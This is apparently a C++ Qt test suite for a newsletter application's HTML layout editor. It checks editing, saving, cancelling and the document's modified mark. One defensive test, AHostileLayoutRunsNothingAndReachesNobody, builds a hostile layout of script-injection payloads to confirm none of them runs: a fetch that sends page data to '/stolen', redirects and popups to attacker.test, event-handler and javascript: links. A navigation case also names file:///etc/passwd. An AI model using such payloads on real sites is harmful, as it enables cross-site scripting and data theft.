#include "ShellTestSupport.h"
#include "editor/LayoutCommandIds.h"
#include "editor/WndLayout.h"
#include "ndb/NdbResource.h"
#include "platform/core/Shell.h"
#include "support/CaseWait.h"
#include "support/PageMouse.h"
#include "support/PageScript.h"
#include "support/ParagraphClick.h"
#include "support/RecordingListener.h"
#include "support/ToolbarMouse.h"

using namespace ShellTest;

namespace
{
// The fixture newsletter: an image and a text that names the running server's address.
QString FixtureLayout(int port)
{
    return QStringLiteral("<p>Harbour news <img src=\"img/boat.png\" alt=\"Boat\" /></p>"
                          "<p>Mirror: http://127.0.0.1:%1/ and http://localhost:1/</p>")
        .arg(port);
}

class LayoutEditor : public ShellProgram
{
protected:
    // The program with the fixture newsletter open and its page shown.
    CWndLayout& OpenFixture()
    {
        EXPECT_TRUE(WriteNewsletter(Document("June.kvnl"), "June"));
        CMainWnd& window = StartProgram();
        m_window = &window;
        window.MoveWindow(0, 0, 1000, 700);
        EXPECT_TRUE(window.OpenNewsletter(Document("June.kvnl")));
        CKVContext& context = *m_app->GetContext();
        {
            const auto lock = context.WriteDocument();
            context.GetCurrentNewsletter()->Layout().SetField(
                ndb::LayoutHtml, ndb::CNdbFieldValue(FixtureLayout(context.GetServerPort())));
        }
        CWndLayout& layout = window.GetNewsletterView().GetLayout();
        layout.Refresh();
        EXPECT_TRUE(WaitFor([&] { return PageBody(layout.GetBrowser()).contains("Mirror"); }));
        return layout;
    }
    QString StoredLayout() const
    {
        return m_app->GetContext()->GetCurrentNewsletter()->Layout().GetString(ndb::LayoutHtml);
    }

    // A person's click at the start of the first paragraph, End and the text typed on the keys;
    // waits until the page holds it.
    void TypeInFirstParagraph(CWndLayout& layout, const QString& text)
    {
        auto* view = qobject_cast<QWebEngineView*>(layout.GetBrowser().GetSafeHwnd());
        ASSERT_TRUE(ClickAtStartOfFirstParagraph(layout.GetBrowser()));
        QTest::keyClick(PageMouse::InputWidget(view), Qt::Key_End);
        QTest::keyClicks(PageMouse::InputWidget(view), text);
        EXPECT_TRUE(WaitFor([&] { return PageBody(layout.GetBrowser()).contains(text + "</p>"); }))
            << PageBody(layout.GetBrowser()).toStdString();
    }

    bool Modified() const { return m_app->GetContext()->GetCurrentNewsletter()->IsModified(); }

    CMainWnd* m_window = nullptr;
};
} // namespace

// The window answers the browser by the navigation filter; an outside address goes to the desktop
// only on a person's click, which a message alone is not (a click: AHostileLayoutRunsNothing...).
// The filter's own cases are in NavigationFilterTest.
TEST_F(LayoutEditor, NavigationRepliesAndOpensOutsideAddressesOnTheDesktop)
{
    CWndLayout& layout = OpenFixture();
    const int port = m_app->GetContext()->GetServerPort();
    QStringList opened;
    SetShellOpenHandler(
        [&](const QString& url)
        {
            opened << url;
            return true;
        });
    const struct
    {
        QString address;
        LRESULT reply;
    } cases[] = {
        {QStringLiteral("http://127.0.0.1:%1/img/boat.png").arg(port), 0},
        {QStringLiteral("https://example.com/a?b=about:blank"), 1},
        {QStringLiteral("mailto:ann@example.org"), 1},
        {QString::fromLatin1(CWndLayout::PlaceholderLinkAddress) + QStringLiteral("webview"), 1},
        {QStringLiteral("file:///etc/passwd"), 1},
    };
    for (const auto& c : cases)
    {
        opened.clear();
        const LRESULT reply =
            layout.SendMessage(UM_BROWSER_BEFORE_NAVIGATE, CWndLayout::BrowserId, LPARAM(&c.address));
        EXPECT_EQ(reply, c.reply) << c.address.toStdString();
        EXPECT_EQ(opened, QStringList()) << c.address.toStdString();
    }
    SetShellOpenHandler({});
}

// Ctrl+E edits the page, the toolbar shows its edit rows; the first typed key marks the document;
// Save Layout stores the body with relative addresses and returns to the view page; File > Save
// writes it.
TEST_F(LayoutEditor, EditAndSaveLayoutStoresTheBodyWithoutTheServersAddress)
{
    CWndLayout& layout = OpenFixture();
    CMainWnd& window = *m_window;
    const int viewHeight = layout.GetToolbar().CalcHeight();
    PressKey(window, Qt::Key_E, Qt::ControlModifier);
    ASSERT_TRUE(layout.IsEditing());
    EXPECT_EQ(layout.GetToolbar().m_currentSet, 1);
    EXPECT_GT(layout.GetToolbar().CalcHeight(), viewHeight) << "the edit set has a second row";
    TypeInFirstParagraph(layout, "!");
    EXPECT_TRUE(WaitFor([&] { return window.GetWindowText().startsWith("June.kvnl*"); }));
    EXPECT_TRUE(FindMenuItem(window, "&Edit", "&Undo\tCtrl+Z").enabled);

    ASSERT_TRUE(ChooseMenuItem(window, {"&Edit", "&Newsletter", "&Email", "&Save"}));
    EXPECT_FALSE(layout.IsEditing());
    EXPECT_EQ(layout.GetToolbar().m_currentSet, 0);
    EXPECT_EQ(StoredLayout().toStdString(), "<p>Harbour news <img src=\"img/boat.png\" alt=\"Boat\" />!</p>"
                                            "<p>Mirror:  and http://localhost:1/</p>");

    // A second round, typed and undone, stores the same text: nothing of the edit page piles up.
    const QString first = StoredLayout();
    window.SendMessage(WM_COMMAND, ID_LAYOUT_EDIT);
    ASSERT_TRUE(layout.IsEditing());
    TypeInFirstParagraph(layout, "?");
    ASSERT_TRUE(ChooseMenuItem(window, {"&Edit", "&Undo\tCtrl+Z"}));
    EXPECT_TRUE(WaitFor([&] { return !PageBody(layout.GetBrowser()).contains("?"); }));
    window.SendMessage(WM_COMMAND, ID_LAYOUT_SAVE);
    EXPECT_EQ(StoredLayout(), first);

    PressKey(window, Qt::Key_S, Qt::ControlModifier);
    EXPECT_EQ(window.GetWindowText(), "June.kvnl - " + LoadAppString(12900));
    ndb::CNdbNewsletter reloaded;
    ASSERT_TRUE(reloaded.Load(Document("June.kvnl")));
    EXPECT_EQ(reloaded.Layout().GetString(ndb::LayoutHtml), StoredLayout());
}

// Save As takes the edits into the copy: the editing ends first, keeping them.
TEST_F(LayoutEditor, SaveAsEndsTheEditingAndTheCopyHoldsTheEditedBody)
{
    CWndLayout& layout = OpenFixture();
    CMainWnd& window = *m_window;
    window.SendMessage(WM_COMMAND, ID_LAYOUT_EDIT);
    ASSERT_TRUE(layout.IsEditing());
    TypeInFirstParagraph(layout, "!");
    const QString copy = Document("June copy.kvnl");
    {
        ModalScript answers;
        answers.File(copy);
        answers.Box("No").Start(); // the original keeps its file as it was
        ASSERT_TRUE(ChooseMenuItem(window, {"&File", "Save &As..."}));
        EXPECT_TRUE(WaitFor([&] { return answers.Finished(); }));
    }
    EXPECT_FALSE(layout.IsEditing());
    ndb::CNdbNewsletter saved;
    ASSERT_TRUE(saved.Load(copy));
    EXPECT_EQ(saved.Layout().GetString(ndb::LayoutHtml).toStdString(),
              "<p>Harbour news <img src=\"img/boat.png\" alt=\"Boat\" />!</p><p>Mirror:  and "
              "http://localhost:1/</p>");
}

// Cancel asks first, with the mark of the key just typed already shown: No keeps editing and the
// mark. Yes drops the edits and the mark that they alone made, so that closing asks nothing.
TEST_F(LayoutEditor, CancelLayoutAsksAndTheAnswerDecidesTheModifiedMark)
{
    CWndLayout& layout = OpenFixture();
    CMainWnd& window = *m_window;
    const QString before = StoredLayout();
    const QString title = window.GetWindowText();
    window.SendMessage(WM_COMMAND, ID_LAYOUT_EDIT);
    ASSERT_TRUE(layout.IsEditing());
    TypeInFirstParagraph(layout, "!");
    {
        ModalScript answers;
        answers.Box("No").Start();
        window.SendMessage(WM_COMMAND, ID_LAYOUT_CANCEL);
        EXPECT_EQ(answers.boxTexts, QStringList{"Do you want to discard changes?"});
    }
    EXPECT_TRUE(layout.IsEditing());
    EXPECT_TRUE(Modified());
    EXPECT_EQ(window.GetWindowText(), "June.kvnl* - " + LoadAppString(12900));
    {
        ModalScript answers;
        answers.Box("Yes").Start();
        window.SendMessage(WM_COMMAND, ID_LAYOUT_CANCEL);
    }
    EXPECT_FALSE(layout.IsEditing());
    EXPECT_EQ(StoredLayout(), before);
    EXPECT_FALSE(Modified());
    EXPECT_EQ(window.GetWindowText(), title);
    {
        EXPECT_TRUE(window.CloseDocument());
    }
}

// Dropping the layout's edits leaves the mark of every other change: one made before editing
// began, and one another window made while the layout was edited.
TEST_F(LayoutEditor, CancelLayoutKeepsTheMarkOfOtherChanges)
{
    for (const bool changedBeforeEditing : {true, false})
    {
        SCOPED_TRACE(changedBeforeEditing ? "changed before editing" : "changed while editing");
        CWndLayout& layout = OpenFixture();
        CMainWnd& window = *m_window;
        if (changedBeforeEditing)
            window.SendMessage(WM_COMMAND, ID_CURBASE_CHANGED);
        window.SendMessage(WM_COMMAND, ID_LAYOUT_EDIT);
        ASSERT_TRUE(layout.IsEditing());
        TypeInFirstParagraph(layout, "!");
        EXPECT_TRUE(WaitFor([&] { return Modified(); }));
        if (!changedBeforeEditing)
            window.SendMessage(WM_COMMAND, ID_CURBASE_CHANGED);
        {
            ModalScript answers;
            answers.Box("Yes").Start();
            window.SendMessage(WM_COMMAND, ID_LAYOUT_CANCEL);
        }
        ASSERT_FALSE(layout.IsEditing());
        EXPECT_TRUE(Modified());
        EXPECT_EQ(window.GetWindowText(), "June.kvnl* - " + LoadAppString(12900));
        {
            ModalScript answers;
            answers.Box("No").Start();
            EXPECT_TRUE(window.CloseDocument());
        }
        StopProgram();
    }
}

// Closing the newsletter while its layout is edited asks to save; Yes keeps the edits in the
// written file and the editor leaves edit mode with the document.
TEST_F(LayoutEditor, ClosingWhileEditingSavesTheEditsAndLeavesEditMode)
{
    CWndLayout& layout = OpenFixture();
    CMainWnd& window = *m_window;
    window.SendMessage(WM_COMMAND, ID_LAYOUT_EDIT);
    ASSERT_TRUE(layout.IsEditing());
    TypeInFirstParagraph(layout, "!");
    EXPECT_TRUE(WaitFor([&] { return Modified(); }));
    {
        ModalScript answers;
        answers.Box("Yes").Start();
        EXPECT_TRUE(window.CloseDocument());
        EXPECT_TRUE(answers.Finished());
    }
    EXPECT_FALSE(layout.IsEditing());
    EXPECT_EQ(window.GetNewsletterView().GetVisiblePage(), 0);
    ndb::CNdbNewsletter reloaded;
    ASSERT_TRUE(reloaded.Load(Document("June.kvnl")));
    EXPECT_EQ(reloaded.Layout().GetString(ndb::LayoutHtml).toStdString(),
              "<p>Harbour news <img src=\"img/boat.png\" alt=\"Boat\" />!</p><p>Mirror:  and "
              "http://localhost:1/</p>");
}

// Edit mode entered, the caret moved about and a word selected, then left by Save Layout, by
// Cancel Layout and by closing: nothing was changed, so the document is not marked, closing asks
// nothing and the stored layout is byte-identical.
TEST_F(LayoutEditor, EditModeWithoutAChangeLeavesTheDocumentUnmarked)
{
    CWndLayout& layout = OpenFixture();
    CMainWnd& window = *m_window;
    const QString before = StoredLayout();
    const QString title = window.GetWindowText();
    const auto moveAbout = [&]
    {
        PressKey(window, Qt::Key_E, Qt::ControlModifier);
        ASSERT_TRUE(layout.IsEditing());
        TypeInFirstParagraph(layout, QString());
        auto* view = qobject_cast<QWebEngineView*>(layout.GetBrowser().GetSafeHwnd());
        QTest::keyClick(PageMouse::InputWidget(view), Qt::Key_Home);
        QTest::keyClick(PageMouse::InputWidget(view), Qt::Key_Right, Qt::ShiftModifier | Qt::ControlModifier);
        EXPECT_TRUE(WaitFor(
            [&] { return RunInPage(layout.GetBrowser(), "String(getSelection())").toString() != ""; }));
    };
    moveAbout();
    EXPECT_FALSE(Modified());
    EXPECT_EQ(window.GetWindowText(), title);
    ASSERT_TRUE(ChooseMenuItem(window, {"&Edit", "&Newsletter", "&Email", "&Save"}));
    ASSERT_FALSE(layout.IsEditing());
    EXPECT_FALSE(Modified());
    EXPECT_EQ(StoredLayout().toStdString(), before.toStdString());

    moveAbout();
    {
        ModalScript answers;
        answers.Box("Yes").Start();
        window.SendMessage(WM_COMMAND, ID_LAYOUT_CANCEL);
    }
    ASSERT_FALSE(layout.IsEditing());
    EXPECT_FALSE(Modified());

    moveAbout();
    {
        EXPECT_TRUE(window.CloseDocument());
    }
    EXPECT_EQ(m_app->GetContext()->GetCurrentNewsletter(), nullptr);
}

namespace
{
// A layout with active content of many kinds, all aimed at the listener but for the picture of an
// <img>, and a link to an embedded page with a script of its own. It goes into the document as
// it stands, as if it had got past the clean-up.
QString HostileLayout(const RecordingListener& listener)
{
    QString layout = QStringLiteral(
        "<meta http-equiv='refresh' content='0;url=https://attacker.test/refresh'>"
        "<script>fetch(location.origin).then(r => r.text()).then(t => fetch('@/stolen?' + t.length));"
        " location = 'https://attacker.test/moved';</script>"
        "<p id='news' onmouseover=\"fetch('@/over')\">Harbour news</p>"
        "<img src='@/picture.png' alt='picture'>"
        "<img src='missing.png' onerror=\"fetch('@/onerror'); window.open('https://attacker.test/popup')\">"
        "<iframe src='@/frame'></iframe><object data='@/object'></object>"
        "<svg onload=\"fetch('@/svg')\"></svg>"
        "<p><a id='script' href=\"javascript:fetch('@/jslink')\">script link</a></p>"
        "<p><a id='file' href='files/hostile.htm' style='font-size:30px'>the embedded page</a></p>"
        "<p><a id='out' href='https://example.org/news' style='font-size:30px'>web link</a></p>");
    return layout.replace(QLatin1Char('@'), listener.Url(QString()));
}

} // namespace

// Opened in view mode, clicked through to its embedded page and edited through the toolbar's Edit
// Layout: nothing of the layout runs, nothing but the picture reaches another host, the desktop is
// handed nothing, and editing works in the same page.
TEST_F(LayoutEditor, AHostileLayoutRunsNothingAndReachesNobody)
{
    RecordingListener listener;
    ASSERT_GT(listener.Port(), 0);
    QStringList opened;
    SetShellOpenHandler(
        [&](const QString& url)
        {
            opened << url;
            return true;
        });
    ASSERT_TRUE(WriteNewsletter(Document("June.kvnl"), "June"));
    CMainWnd& window = StartProgram();
    window.MoveWindow(0, 0, 1000, 700);
    ASSERT_TRUE(window.OpenNewsletter(Document("June.kvnl")));
    CKVContext& context = *m_app->GetContext();
    {
        const auto lock = context.WriteDocument();
        ndb::CNdbLayout& layout = context.GetCurrentNewsletter()->Layout();
        layout.SetField(ndb::LayoutHtml, ndb::CNdbFieldValue(HostileLayout(listener)));
        auto file = std::make_unique<ndb::CNdbResource>();
        file->SetField(ndb::ResourcePath, ndb::CNdbFieldValue(QStringLiteral("files/hostile.htm")));
        file->SetField(ndb::ResourceFileName, ndb::CNdbFieldValue(QStringLiteral("hostile.htm")));
        file->SetField(ndb::ResourceMimeType, ndb::CNdbFieldValue(QStringLiteral("text/html")));
        file->SetPayload(
            listener.Url("/file").prepend("<html><body><p>Embedded</p><script>fetch('").toUtf8() +
            "')</script><img src=x onerror=\"document.title='ran'\"></body></html>");
        layout.AddResource(std::move(file));
    }
    CWndLayout& layout = window.GetNewsletterView().GetLayout();
    CIEBrowser& browser = layout.GetBrowser();
    layout.Refresh();
    ASSERT_TRUE(WaitFor([&] { return PageBody(browser).contains("Harbour news"); }));
    ASSERT_TRUE(WaitFor([&] { return !listener.Lines().isEmpty(); })) << "the picture loads";
    AwaitPageReports(browser);

    // The embedded page's link, clicked: the file is handed out as a download that nobody takes,
    // and the layout stays. The web link, clicked, goes to the desktop: a person's click.
    auto* view = qobject_cast<QWebEngineView*>(browser.GetSafeHwnd());
    ASSERT_TRUE(PageMouse::WaitUntilShown(view));
    const auto click = [&](const QString& id)
    {
        const QVariantList box =
            RunInPage(browser, QStringLiteral("(function () { const r = document.getElementById('%1')"
                                              ".getBoundingClientRect(); return [r.left + r.width / 2, "
                                              "r.top + r.height / 2]; })()")
                                   .arg(id))
                .toList();
        EXPECT_EQ(box.size(), 2) << id.toStdString();
        if (box.size() == 2)
            QTest::mouseClick(PageMouse::InputWidget(view), Qt::LeftButton, {},
                              QPoint(box[0].toInt(), box[1].toInt()));
        AwaitPageReports(browser);
    };
    click(QStringLiteral("file"));
    EXPECT_TRUE(WaitFor([&] { return PageBody(browser).contains("Harbour news"); }));
    EXPECT_FALSE(PageBody(browser).contains("Embedded"));
    click(QStringLiteral("out"));
    ASSERT_TRUE(WaitFor([&] { return !opened.isEmpty(); }));
    EXPECT_EQ(opened, QStringList{QStringLiteral("https://example.org/news")});
    click(QStringLiteral("script"));

    // Edit Layout by its toolbar button, then typing, bold, undo and a table in the same page.
    ASSERT_TRUE(ToolbarMouse::ClickCommand(ID_LAYOUT_EDIT));
    ASSERT_TRUE(WaitFor([&] { return layout.IsEditing(); }));
    ASSERT_TRUE(WaitFor([&] { return PageBody(browser).contains("Harbour news"); }));
    ChangeSelection(browser, QStringLiteral("getSelection().collapse(document.getElementById('news'), 1)"));
    RunInPage(browser, QStringLiteral("document.body.focus()"));
    QWidget* page = view->focusProxy() ? view->focusProxy() : view;
    QTest::keyClicks(page, QStringLiteral(" today"));
    ASSERT_TRUE(WaitFor([&] { return PageBody(browser).contains("Harbour news today"); }))
        << PageBody(browser).toStdString();
    ChangeSelection(browser,
                    QStringLiteral("getSelection().selectAllChildren(document.getElementById('news'))"));
    ASSERT_TRUE(ToolbarMouse::ClickCommand(ID_BOLD));
    EXPECT_TRUE(WaitFor([&] { return PageBody(browser).contains("<b>Harbour news today</b>"); }));
    EXPECT_EQ(browser.ExecCommand(IDM_UNDO, OLECMDEXECOPT_DODEFAULT), S_OK);
    EXPECT_FALSE(PageBody(browser).contains("<b>Harbour"));
    ChangeSelection(browser, QStringLiteral("getSelection().collapse(document.getElementById('news'), 1)"));
    EXPECT_TRUE(CIEBrowser::InsertTable(browser, QStringLiteral("<table><tr><td>Quay</td></tr></table>")));
    EXPECT_TRUE(PageBody(browser).contains(">Quay<"));
    AwaitPageReports(browser);

    EXPECT_TRUE(listener.OnlyGot("/picture")) << listener.Lines().join(" | ").toStdString();
    EXPECT_EQ(opened, QStringList{QStringLiteral("https://example.org/news")}) << "only the click";
    SetShellOpenHandler({});
}

// A close asks the page whether it has seen every key typed, then whether it changed. The engine
// hands a key's text to the page a moment after the key's press, and a question can come between
// them: whenever the page says it has seen every key, the text of the last one is in.
TEST_F(LayoutEditor, ThePageHasSeenAKeyOnlyOnceItsTextIsIn)
{
    CWndLayout& layout = OpenFixture();
    PressKey(*m_window, Qt::Key_E, Qt::ControlModifier);
    ASSERT_TRUE(layout.IsEditing());
    auto* view = qobject_cast<QWebEngineView*>(layout.GetBrowser().GetSafeHwnd());
    ASSERT_TRUE(ClickAtStartOfFirstParagraph(layout.GetBrowser()));
    std::unique_ptr<CHtmlDocument> document;
    ASSERT_TRUE(layout.GetBrowser().GetDHtmlDocument(document));
    const auto edits = [&]
    {
        QVariant answer;
        EXPECT_TRUE(document->Call(QStringLiteral("edits"), {}, answer));
        return answer.toMap();
    };
    // The two come apart about once in a hundred keys. Only the rounds where the control says the
    // page has seen the key check anything: a control that never said so would pass unchecked.
    int checked = 0;
    for (int key = 0; key < 300; ++key)
    {
        const int changesBefore = edits().value(QStringLiteral("changes")).toInt();
        QTest::keyClick(PageMouse::InputWidget(view), Qt::Key_X);
        const QVariantMap after = edits();
        if (!layout.GetBrowser().HasSeenEveryKey(after))
            continue;
        ASSERT_GT(after.value(QStringLiteral("changes")).toInt(), changesBefore) << "key " << key;
        ++checked;
    }
    EXPECT_GT(checked, 0) << "the control never said the page had seen a key";
}
